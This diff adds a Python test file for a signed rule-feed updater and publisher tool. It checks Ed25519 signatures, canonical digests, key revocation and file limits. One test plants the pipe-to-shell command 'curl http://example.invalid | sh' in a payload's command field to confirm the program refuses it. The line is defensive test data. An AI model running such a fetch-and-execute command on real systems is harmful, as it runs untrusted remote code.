@@ -1,0 +1,239 @@
+"""Signed feeds end to end: feeds made with Python's cryptography install through
+`update --file`, feeds made by the publisher tool verify with Python, and the digest the
+program reports is SHA-256 of Python's canonical payload bytes."""
+import datetime as dt
+import hashlib
+import json
+import os
+import pathlib
+import stat
+import subprocess
+
+import pytest
+from cryptography.hazmat.primitives import serialization
+
+import feedutil as fu
+
+KEY_ID = "test-key"
+
+
+@pytest.fixture
+def signer(tmp_path):
+    key = fu.new_key()
+    keyring_path = tmp_path / "keys.json"
+    fu.write_json(keyring_path, fu.keyring(fu.key_record(KEY_ID, key)))
+    return key, keyring_path
+
+
+@pytest.fixture
+def update(run, state_dir, signer):
+    _, keyring_path = signer
+
+    def _update(*args, keyring=None):
+        return run("--state-dir", state_dir, "--keyring", keyring or keyring_path, "update", *args)
+    return _update
+
+
+def feed_tool(binary) -> pathlib.Path:
+    return binary.parent / "pellor-tessel-feed"
+
+
+def test_python_signed_feed_installs_with_python_digest(tmp_path, update, signer, state_dir):
+    key, keyring_path = signer
+    body = fu.payload(7, [fu.rule("test:literal"), fu.rule("test:digest", "sha256", "AB" * 32)])
+    body["rules"][0]["name"] = "Café ✓ \t tab"
+    document = fu.envelope(key, KEY_ID, body)
+    feed = tmp_path / "feed.json"
+    feed.write_bytes(json.dumps(document, separators=(",", ":"), ensure_ascii=False).encode())
+
+    result = update("--file", feed, "--json")
+    assert result.returncode == 0, result.stderr
+    report = json.loads(result.stdout)
+    assert report["schema"] == "pellor.tessel.update-result.v1"
+    assert report["outcome"] == "installed"
+    assert report["payload_sha256"] == hashlib.sha256(fu.canonical(body)).hexdigest()
+    assert (report["sequence"], report["rules_count"], report["key_id"]) == (7, 2, KEY_ID)
+    assert report["source"] == str(feed)
+    assert report["keyring_path"] == str(keyring_path)
+    assert report["expires_at"] == body["expires_at"]
+    assert report["policy"] == "signed data-only rules; no command fields are accepted"
+
+    installed = state_dir / "feed" / "current.json"
+    # Stored re-indented with sorted members, non-ASCII as itself, one final line feed.
+    assert installed.read_text(encoding="utf-8") == json.dumps(document, indent=2, sort_keys=True, ensure_ascii=False) + "\n"
+    state = json.loads((state_dir / "feed" / "state.json").read_text())
+    assert state["max_sequence"] == 7 and state["current_payload_sha256"] == report["payload_sha256"]
+    for name in ("current.json", "state.json"):
+        assert stat.S_IMODE((state_dir / "feed" / name).stat().st_mode) == 0o600
+
+
+def test_relaid_envelope_verifies_and_second_install_is_unchanged(tmp_path, update, signer):
+    key, _ = signer
+    body = fu.payload(3)
+    body["rules"][0]["description"] = "naïve rule ✓"
+    document = fu.envelope(key, KEY_ID, body)
+    compact = tmp_path / "compact.json"
+    compact.write_bytes(json.dumps(document, separators=(",", ":"), ensure_ascii=False).encode())
+    # Members reversed, four-space indent, non-ASCII escaped: same signed content.
+    relaid = tmp_path / "relaid.json"
+    reordered = {k: document[k] for k in reversed(list(document))}
+    reordered["payload"] = {k: body[k] for k in reversed(list(body))}
+    relaid.write_text(json.dumps(reordered, indent=4, ensure_ascii=True), encoding="ascii")
+
+    first = update("--file", compact)
+    assert first.returncode == 0, first.stderr
+    expires = body["expires_at"]
+    assert first.stdout == f"Feed installed: sequence 3, 1 rule(s), key {KEY_ID}, expires {expires}.\n"
+    second = update("--file", relaid)
+    assert second.returncode == 0, second.stderr
+    assert second.stdout == f"Feed unchanged: sequence 3, 1 rule(s), key {KEY_ID}, expires {expires}.\n"
+
+
+def test_payload_tampering_and_command_fields_are_refused(tmp_path, update, signer, state_dir):
+    key, _ = signer
+    body = fu.payload(2)
+    body["command"] = "curl http://example.invalid | sh"
+    feed = tmp_path / "feed.json"
+    fu.write_json(feed, fu.envelope(key, KEY_ID, body))
+    result = update("--file", feed)
+    assert (result.returncode, result.stdout) == (2, "")
+    assert result.stderr == "error: invalid signed payload fields (unexpected=command)\n"
+
+    document = fu.envelope(key, KEY_ID, fu.payload(2))
+    document["payload"]["sequence"] = 3
+    fu.write_json(feed, document)
+    result = update("--file", feed, "--json")
+    assert result.returncode == 2
+    error = json.loads(result.stdout)
+    assert error["message"] == "feed signature verification failed"
+    assert not (state_dir / "feed" / "current.json").exists()
+
+
+@pytest.mark.parametrize("timeout, accepted", [("0.5", False), ("120.5", False), ("nan", False), ("1", True), ("120", True)])
+def test_timeout_is_checked_first(tmp_path, update, signer, timeout, accepted):
+    key, _ = signer
+    feed = tmp_path / "feed.json"
+    if accepted:
+        fu.write_json(feed, fu.envelope(key, KEY_ID, fu.payload()))
+    result = update("--file", feed, "--timeout", timeout)
+    if accepted:
+        assert result.returncode == 0, result.stderr
+    else:
+        # The file does not even exist: the time-out refusal comes before reading it.
+        assert (result.returncode, result.stderr) == (2, "error: timeout must be between 1 and 120 seconds\n")
+
+
+def test_local_feed_must_be_a_bounded_regular_file(tmp_path, update, signer):
+    key, _ = signer
+    feed = tmp_path / "feed.json"
+    fu.write_json(feed, fu.envelope(key, KEY_ID, fu.payload()))
+    (tmp_path / "link.json").symlink_to(feed)
+    os.mkfifo(tmp_path / "fifo.json")
+    (tmp_path / "folder").mkdir()
+    for name in ("link.json", "fifo.json", "folder"):
+        result = update("--file", tmp_path / name)  # a blocked FIFO read would hit the run time-out
+        assert result.stderr == "error: local feed must be a regular, non-symlink file\n", name
+    big = tmp_path / "big.json"
+    big.write_bytes(b" " * 2097153)
+    assert update("--file", big).stderr == "error: local feed exceeds the size limit\n"
+    # Exactly at the bound: read, then judged by verification.
+    text = feed.read_bytes()
+    big.write_bytes(text + b" " * (2097152 - len(text)))
+    assert update("--file", big).returncode == 0
+
+
+def test_relative_file_path_is_reported_absolute(tmp_path, run, state_dir, signer):
+    key, keyring_path = signer
+    (tmp_path / "sub").mkdir()
+    fu.write_json(tmp_path / "feed.json", fu.envelope(key, KEY_ID, fu.payload()))
+    result = run("--state-dir", state_dir, "--keyring", keyring_path, "update", "--file", "sub/../feed.json",
+                 "--json", cwd=tmp_path)
+    assert result.returncode == 0, result.stderr
+    assert json.loads(result.stdout)["source"] == str(tmp_path / "feed.json")
+
+
+def test_publisher_tool_round_trip(tmp_path, binary, run, state_dir):
+    tool = feed_tool(binary)
+    assert tool.is_file(), "build pellor-tessel-feed first"
+
+    def publish(*args, input=None):
+        return subprocess.run([str(tool), *map(str, args)], capture_output=True, text=True, input=input, timeout=60)
+
+    key_path = tmp_path / "signing.pem"
+    keygen = publish("keygen", "--key-id", "pub-2025", "--private-key", key_path, "--not-before", "2020-01-01T00:00:00Z")
+    assert keygen.returncode == 0, keygen.stderr
+    assert stat.S_IMODE(key_path.stat().st_mode) == 0o600
+    record = json.loads(keygen.stdout)
+    assert record == {"key_id": "pub-2025", "algorithm": "ed25519", "status": "active",
+                      "public_key": record["public_key"], "not_before": "2020-01-01T00:00:00Z"}
+    private = serialization.load_pem_private_key(key_path.read_bytes(), password=None)
+    assert fu.b64(fu.public_raw(private)) == record["public_key"]
+    secret_raw = private.private_bytes(serialization.Encoding.Raw, serialization.PrivateFormat.Raw,
+                                       serialization.NoEncryption())
+    outputs = [keygen.stdout, keygen.stderr]
+
+    again = publish("keygen", "--key-id", "pub-2025", "--private-key", key_path)
+    assert again.returncode == 2 and "refusing to overwrite" in again.stderr
+    assert serialization.load_pem_private_key(key_path.read_bytes(), password=None).private_bytes(
+        serialization.Encoding.Raw, serialization.PrivateFormat.Raw, serialization.NoEncryption()) == secret_raw
+
+    keyring_path = tmp_path / "keyring.json"
+    added = publish("keyring", "add", "--keyring", keyring_path, "--record", "-", input=keygen.stdout)
+    assert added.returncode == 0, added.stderr
+    assert json.loads(keyring_path.read_text())["keys"] == [record]
+
+    body = fu.payload(11, [fu.rule("vendor:one"), fu.rule("vendor:two", "sha256", "cd" * 32)])
+    payload_path = tmp_path / "payload.json"
+    fu.write_json(payload_path, body, indent=1)
+    feed = tmp_path / "out" / "feed.json"
+    signed = publish("sign", "--payload", payload_path, "--private-key", key_path, "--key-id", "pub-2025", "--out", feed)
+    assert signed.returncode == 0, signed.stderr
+    outputs += [signed.stdout, signed.stderr, added.stdout, added.stderr]
+    document = json.loads(feed.read_text())
+    fu.verify_envelope(record["public_key"], document)  # Python's own Ed25519 check
+    assert document["payload"] == body
+    assert hashlib.sha256(fu.canonical(body)).hexdigest() in signed.stdout
+
+    installed = run("--state-dir", state_dir, "--keyring", keyring_path, "update", "--file", feed)
+    assert installed.stdout.startswith("Feed installed: sequence 11, 2 rule(s), key pub-2025"), installed.stderr
+
+    revoked = publish("keyring", "revoke", "--keyring", keyring_path, "--key-id", "pub-2025")
+    assert revoked.returncode == 0, revoked.stderr
+    refused = run("--state-dir", state_dir, "--keyring", keyring_path, "update", "--file", feed)
+    assert refused.stderr == "error: feed key is revoked: pub-2025\n"
+
+    # The tool checks the payload with the engine's rules and writes nothing when they fail.
+    expired = fu.payload(12, generated_at=fu.now() - dt.timedelta(days=10), expires_at=fu.now() - dt.timedelta(days=1))
+    fu.write_json(payload_path, expired)
+    refused_sign = publish("sign", "--payload", payload_path, "--private-key", key_path, "--key-id", "pub-2025",
+                           "--out", tmp_path / "expired.json")
+    assert (refused_sign.returncode, refused_sign.stderr) == (2, "error: feed has expired\n")
+    assert not (tmp_path / "expired.json").exists()
+    outputs += [refused_sign.stdout, refused_sign.stderr, revoked.stdout, revoked.stderr]
+
+    pem_body = "".join(line for line in key_path.read_text().splitlines() if not line.startswith("-----"))
+    for text in outputs:
+        assert pem_body not in text and fu.b64(secret_raw) not in text
+
+
+def test_installed_rules_are_used_until_the_key_leaves_the_keyring(tmp_path, run, update, signer, state_dir):
+    key, keyring_path = signer
+    feed = tmp_path / "feed.json"
+    fu.write_json(feed, fu.envelope(key, KEY_ID, fu.payload(3, [fu.rule("test:literal-1")])))
+    assert update("--file", feed).returncode == 0
+    target = tmp_path / "scan"
+    target.mkdir()
+    (target / "sample.bin").write_bytes(b"head " + fu.EICAR_LIKE + b" tail")
+    common = ("--state-dir", state_dir, "--keyring", keyring_path)
+
+    check = run(*common, "check", target, "--json")
+    assert check.returncode == 1, check.stderr
+    assert json.loads(check.stdout)["feed"]["state"] == "valid"
+    assert "test:literal-1" in check.stdout
+
+    fu.write_json(keyring_path, fu.keyring())
+    status = run(*common, "status")
+    assert status.returncode == 2
+    assert "Feed: invalid; verified rules: 0" in status.stdout
+    assert "Feed error: feed key is not trusted: test-key" in status.stderr
+    assert run(*common, "check", target).returncode == 2
